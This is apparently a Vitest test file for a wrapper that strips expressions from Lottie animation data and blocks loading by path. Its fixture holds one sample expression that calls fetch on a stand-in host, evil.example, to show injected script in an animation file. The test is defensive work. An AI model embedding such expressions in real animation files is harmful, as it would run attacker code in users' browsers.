/*
 * Checks the wrapper around the animation player with the real build replaced by a recording one.
 * One test calls the stripping directly; the other goes through the loader and reads what reached
 * the recorded player.
 */
import { describe, expect, it, vi } from "vitest";

// A stand-in player that records what it was asked to load.
const loaded: unknown[] = [];
// Vitest hoists this call above the imports. `loaded` is touched only when an animation is loaded,
// by which time it is initialised.
vi.mock("lottie-web/build/player/lottie", () => ({
  default: {
    loadAnimation: (params: unknown) => {
      loaded.push(params);
      return { destroy() {} };
    },
    // The wrapper does not define this itself; it is reached through the prototype.
    setQuality: () => {},
  },
}));

import { loadLottie, stripExpressions } from "./lottie_player";

const doc = {
  v: "5.7.0",
  layers: [
    {
      ks: {
        p: { a: 0, k: [10, 20], x: "var $bm_rt = fetch('https://evil.example/')" },
        o: { a: 0, k: 100 },
      },
      shapes: [{ ty: "el", s: { a: 0, k: [4, 4] }, x: 3 }],
    },
  ],
};

describe("the animation player", () => {
  it("removes the expressions of a document and keeps everything else", () => {
    const clean = stripExpressions(doc);
    expect(clean.layers[0]!.ks.p).toEqual({ a: 0, k: [10, 20] });
    expect(clean.layers[0]!.ks.o).toEqual({ a: 0, k: 100 });
    expect(clean.layers[0]!.shapes[0]).toEqual({ ty: "el", s: { a: 0, k: [4, 4] }, x: 3 });
    // The caller's document is left as it was.
    expect(doc.layers[0]!.ks.p.x).toContain("fetch");
  });

  it("hands the player the document without expressions and refuses a path", async () => {
    const lottie = await loadLottie();
    const container = {} as HTMLElement;
    lottie.loadAnimation({ container, renderer: "svg", animationData: doc });
    expect(JSON.stringify(loaded[0])).not.toContain("fetch");
    // The wrapper throws before it calls the player, so nothing is recorded for a path.
    expect(() => lottie.loadAnimation({ container, renderer: "svg", path: "/a.json" })).toThrow(TypeError);
    // The rest of the player is the player's own.
    expect(typeof lottie.setQuality).toBe("function");
  });
});
